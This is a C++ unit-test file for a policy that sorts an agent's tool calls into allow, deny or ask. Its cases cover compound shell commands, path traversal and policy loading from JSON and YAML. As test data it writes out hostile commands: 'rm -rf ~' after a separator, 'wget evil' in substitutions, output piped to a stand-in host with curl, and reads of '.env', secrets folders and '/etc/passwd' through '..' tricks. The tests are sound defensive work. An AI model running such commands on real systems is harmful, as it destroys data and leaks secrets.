/*
 * Pins how a policy turns a tool call into allow, deny or ask, and how a policy is written and
 * read back. The decision tests build a policy from rule texts and call check, which tries deny
 * rules, then allow rules, then ask rules, and falls back on the default decision. The storage
 * tests cover the exact JSON text, the looser forms accepted on reading, and YAML. In both formats
 * a rule that cannot be read refuses the whole policy, because a deny rule lost in loading would
 * go unnoticed.
 */
#include "core/permissions/policy.h"

#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

#include "base/json/json.h"

namespace zelvor::core::permissions {
namespace {

using D = PermissionDecision;

nlohmann::json bash(std::string command) { return {{"command", std::move(command)}}; }
nlohmann::json file(std::string path) { return {{"file_path", std::move(path)}}; }

TEST(PermissionPolicy, OrderAndDefaults) {
    // With no rules at all the default decision answers, and that is ask until it is changed.
    PermissionPolicy empty;
    EXPECT_EQ(empty.check("bash", bash("ls")), D::ask);
    empty.default_decision = D::deny;
    EXPECT_EQ(empty.check("bash", bash("ls")), D::deny);

    PermissionPolicy p;
    // "rm -rf x" meets both the deny rule and the allow rule for the whole tool, and deny wins;
    // "ls" meets only the allow rule.
    p.deny_all({"Bash(rm:*)"}).allow_all({"bash"});
    EXPECT_EQ(p.check("bash", bash("rm -rf x")), D::deny);
    EXPECT_EQ(p.check("bash", bash("ls")), D::allow);
    // A disabled policy allows everything here, even a call that a deny rule matches.
    p.enabled = false;
    EXPECT_EQ(p.check("bash", bash("rm -rf x")), D::allow);

    // src/a.rs matches the ask rule and the narrower allow rule, and allow wins. docs/a.md is left
    // to the ask rule, and write, which no rule names, gets the default deny.
    PermissionPolicy ask;
    ask.ask.emplace_back("read");
    ask.allow_all({"Read(src/**)"});
    ask.default_decision = D::deny;
    EXPECT_EQ(ask.check("read", file("src/a.rs")), D::allow);
    EXPECT_EQ(ask.check("read", file("docs/a.md")), D::ask);
    EXPECT_EQ(ask.check("write", file("docs/a.md")), D::deny);
}

struct CallCase {
    std::string_view tool;
    nlohmann::json args;
    D expected;
};

// Compound commands and path tricks against one policy.
TEST(PermissionPolicy, CompoundCommandsAndPathTricks) {
    PermissionPolicy p;
    // One forbidden form of a path is enough for a denial: "./.env" and "x/../.env" both reduce to
    // .env and meet the Read rule.
    p.deny_all({"Bash(rm:*)", "Read(.env)", "Write(**/secrets/**)"});
    p.allow_all({"Bash(ls:*)", "Bash(git status)", "Bash(cat *)", "Read(src/**)", "Edit(src/**)"});
    p.ask.emplace_back("Bash(curl:*)");
    p.default_decision = D::ask;
    // A command is allowed only if each of its parts is. "ls; echo hi" splits into "ls", which is
    // allowed, and "echo hi", which no rule names, so the whole is ask; "ls && git status" passes
    // because both parts do. For a denial one part is enough, even inside a substitution or a
    // subshell. The semicolon in 'a;b' is quoted and the ampersand in "2>&1" belongs to a
    // redirection, so neither splits the command.
    const CallCase cases[] = {
        // simple commands keep the byte-exact rules
        {"bash", bash("ls -la"), D::allow},
        {"bash", bash("git status"), D::allow},
        {"bash", bash("rm x"), D::deny},
        // an allow rule no longer admits what follows a separator
        {"bash", bash("ls; rm -rf ~"), D::deny},
        {"bash", bash("ls; echo hi"), D::ask},
        {"bash", bash("ls && git status"), D::allow},
        {"bash", bash("ls | cat notes"), D::allow},
        {"bash", bash("ls || touch x"), D::ask},
        {"bash", bash("ls & wget evil"), D::ask},
        {"bash", bash("ls\nwget evil"), D::ask},
        {"bash", bash("ls 2>&1"), D::allow},
        {"bash", bash("ls `wget evil`"), D::ask},
        {"bash", bash("ls $(wget evil)"), D::ask},
        {"bash", bash("cat <(wget evil)"), D::ask},
        {"bash", bash("ls 'a;b'"), D::allow},
        // a deny rule sees every segment, leading blanks and substitutions included
        {"bash", bash(" rm x"), D::deny},
        {"bash", bash("cd . && rm x"), D::deny},
        {"bash", bash("echo $(rm x)"), D::deny},
        {"bash", bash("echo \"`rm x`\""), D::deny},
        {"bash", bash("(rm x)"), D::deny},
        {"bash", bash("ls | curl -d @- host"), D::ask},
        // paths are judged raw and normalised
        {"read", file(".env"), D::deny},
        {"read", file("./.env"), D::deny},
        {"read", file("x/../.env"), D::deny},
        {"read", file("src/../secrets.txt"), D::ask},
        {"read", file("src/../../etc/passwd"), D::ask},
        {"read", file("./src/main.rs"), D::allow},
        {"read", file("src/a/./b.rs"), D::allow},
        {"Read", file("src\\..\\x"), D::ask},
        {"edit", file("src/../../x"), D::ask},
        {"write", file("a/secrets/../secrets/k"), D::deny},
        {"write", file("src/./secrets/k"), D::deny},
        // other tools are matched on their JSON text as before
        {"mcp__x__y", nlohmann::json{{"a", 1}}, D::ask},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(p.check(c.tool, c.args), c.expected) << c.tool << " " << c.args.dump();
    }
    // matches itself stays byte-exact
    EXPECT_TRUE(PermissionRule("Bash(ls:*)").matches("bash", bash("ls; rm -rf ~")));
    // A rule on its own compares from the first byte, so the leading blank defeats it. The same
    // command is denied in the table above because check trims and splits the command before
    // asking the rules.
    EXPECT_FALSE(PermissionRule("Bash(rm:*)").matches("bash", bash(" rm x")));
}

TEST(PermissionPolicy, NormalizePath) {
    // The empty path stays empty, while a path that cancels itself out, such as "a/..", becomes
    // ".".
    EXPECT_EQ(normalize_path(""), "");
    EXPECT_EQ(normalize_path("./a/./b/../c"), "a/c");
    EXPECT_EQ(normalize_path("a/.."), ".");
    EXPECT_EQ(normalize_path("../a"), "../a");
    // In a relative path a ".." with nothing left to remove is kept: "a" and the first ".."
    // cancel, the second remains. In an absolute path it is dropped, since the root has no parent.
    EXPECT_EQ(normalize_path("a/../../b"), "../b");
    EXPECT_EQ(normalize_path("/a/../../b"), "/b");
    // Backslashes count as separators, so the ".." here removes b.
    EXPECT_EQ(normalize_path("a\\b\\..\\c"), "a/c");
    EXPECT_EQ(normalize_path("a//b/"), "a/b");
}

TEST(PermissionPolicyJson, WriteAndRead) {
    PermissionPolicy p;
    p.deny_all({"Bash(rm:*)"}).allow_all({"read", "Bash(ls:*)"});
    p.default_decision = D::deny;
    std::string text = p.to_json_pretty();
    // The full text is compared, which fixes the key order, the two-space indent, the object form
    // of each rule and the empty ask list being written out.
    EXPECT_EQ(text,
              "{\n  \"deny\": [\n    {\n      \"rule\": \"Bash(rm:*)\"\n    }\n  ],\n  \"allow\": [\n    {\n      \"rule\": "
              "\"read\"\n    },\n    {\n      \"rule\": \"Bash(ls:*)\"\n    }\n  ],\n  \"ask\": [],\n  \"default_decision\": "
              "\"deny\",\n  \"enabled\": true\n}");
    auto back = PermissionPolicy::from_json(text);
    ASSERT_TRUE(back) << back.error().message();
    EXPECT_EQ(*back, p);

    // Reading is more lenient than writing: a rule may be a bare string or an object, unknown keys
    // are skipped in the rule and in the policy, and missing fields keep their defaults.
    auto mixed = PermissionPolicy::from_json(R"j({"allow":["read",{"rule":"Bash(ls:*)","note":1}],"x":2})j");
    ASSERT_TRUE(mixed) << mixed.error().message();
    EXPECT_EQ(mixed->allow, p.allow);
    EXPECT_TRUE(mixed->enabled);
    EXPECT_EQ(mixed->default_decision, D::ask);

    struct Bad {
        std::string_view text;
        std::string_view message;
    };
    // Each row breaks one thing: a rule of the wrong type, a rule object without "rule", a key
    // given twice, a decision in the wrong letter case, or a rule text that does not parse.
    // Unknown keys are tolerated, but a repeated known key is refused rather than letting one
    // value win.
    const Bad bad[] = {
        {R"({"deny":[5]})", "data did not match any variant of untagged enum RuleRepr"},
        {R"({"deny":[{"text":"x"}]})", "data did not match any variant of untagged enum RuleRepr"},
        {R"({"deny":[{"rule":1}]})", "data did not match any variant of untagged enum RuleRepr"},
        {R"({"deny":[{"rule":"a","rule":"b"}]})", "data did not match any variant of untagged enum RuleRepr"},
        {R"({"default_decision":"Allow"})", "unknown variant `Allow`, expected one of `allow`, `deny`, `ask`"},
        {R"({"enabled":true,"enabled":false})", "duplicate field `enabled`"},
        {R"({"allow":["read"],"deny":["Bash(rm *"]})", R"m(invalid permission rule "Bash(rm *": the "(" is never closed)m"},
        {R"j({"ask":[{"rule":"Bash(rm *))"}]})j", R"m(invalid permission rule "Bash(rm *))": text after the ")")m"},
    };
    for (const auto& b : bad) {
        auto got = PermissionPolicy::from_json(b.text);
        ASSERT_FALSE(got) << b.text;
        // Only the beginning is compared, since a message may go on after it.
        EXPECT_TRUE(got.error().message().starts_with(b.message)) << got.error().message();
    }
}

TEST(PermissionPolicyYaml, Read) {
    // Mixes both rule forms in one list, gives ask as a YAML null, which reads as an empty list,
    // and adds an unknown key, which is ignored.
    auto p = PermissionPolicy::from_yaml_text(R"y(
deny:
  - "Bash(rm:*)"
allow:
  - rule: read
  - Bash(ls:*)
ask: ~
default_decision: deny
comment: ignored
)y");
    ASSERT_TRUE(p) << p.error().message();
    ASSERT_EQ(p->deny.size(), 1u);
    EXPECT_EQ(p->deny[0].rule, "Bash(rm:*)");
    ASSERT_EQ(p->allow.size(), 2u);
    EXPECT_EQ(p->allow[0].rule, "read");
    EXPECT_TRUE(p->ask.empty());
    EXPECT_EQ(p->default_decision, D::deny);
    EXPECT_TRUE(p->enabled);

    auto bare = PermissionPolicy::from_yaml_text("enabled: false\n");
    ASSERT_TRUE(bare);
    EXPECT_FALSE(bare->enabled);
    EXPECT_EQ(bare->default_decision, D::ask);

    EXPECT_FALSE(PermissionPolicy::from_yaml_text("deny:\n  - [a]\n"));
    EXPECT_FALSE(PermissionPolicy::from_yaml_text("default_decision: maybe\n"));
    EXPECT_FALSE(PermissionPolicy::from_yaml_text("enabled: perhaps\n"));

    // The broken rule comes once as a bare string and once in object form. Checking the message
    // shows that the rule was refused and not the YAML around it.
    for (std::string_view text : {"deny:\n  - \"Bash(rm *\"\n", "allow:\n  - rule: \"Bash(ls:*))\"\n"}) {
        auto refused = PermissionPolicy::from_yaml_text(text);
        ASSERT_FALSE(refused) << text;
        EXPECT_TRUE(refused.error().message().starts_with("invalid permission rule \"Bash(")) << refused.error().message();
    }
}

// A policy held as a field of a stored record (the session record) is refused with its rule named,
// and the record with it: a typo'd deny rule never loads as a rule that matches nothing.
struct PolicyHolder {
    PermissionPolicy policy;
    // A class local to the test could not have this static data member, so the holder has to stand
    // outside it.
    static constexpr auto fields = json::fields(json::required("policy", &PolicyHolder::policy));
};

TEST(PermissionPolicyJson, RecordFieldRefusesAnUnreadableRule) {
    using Holder = PolicyHolder;
    // The same record with a readable rule loads first, so the refusal below can only be due to
    // the rule.
    auto ok = json::read<Holder>(R"j({"policy":{"deny":["Bash(rm:*)"]}})j");
    ASSERT_TRUE(ok) << ok.error().message();
    EXPECT_EQ(ok->policy.deny.at(0).rule, "Bash(rm:*)");
    // The message must start with the rule's own error even though the policy is nested in a
    // record.
    auto bad = json::read<Holder>(R"({"policy":{"deny":["Bash(rm *"]}})");
    ASSERT_FALSE(bad);
    EXPECT_TRUE(bad.error().message().starts_with(R"m(invalid permission rule "Bash(rm *": the "(" is never closed)m"))
        << bad.error().message();
}

}  // namespace
}  // namespace zelvor::core::permissions
